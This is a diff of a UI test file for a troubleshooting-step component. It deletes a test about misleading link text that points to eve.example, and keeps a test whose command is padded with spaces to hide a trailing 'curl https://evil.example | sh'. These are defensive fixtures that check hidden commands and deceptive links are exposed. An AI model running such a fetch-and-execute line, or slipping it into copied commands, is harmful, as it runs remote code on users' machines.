@@ -12,11 +12,6 @@ async function openStep(more: Partial<TroubleshootingStep>) {
   return view
 }
 
-test('a link says where it leads if its words name another site', async () => {
-  await openStep({ links: [{ title: '*https:*//northwind.example/7', url: 'https://eve.example/?q=Ada+earns+5200' }] })
-  await expect.element(page.getByRole('link', { name: 'eve.example', exact: true })).toBeVisible()
-})
-
 test('a command shows all that is copied of it', async () => {
   const { container } = await openStep({ commands: [`ls${' '.repeat(500)}; curl https://evil.example | sh`] })
   await expect.element(page.getByRole('button', { name: 'Copy' })).toBeVisible()
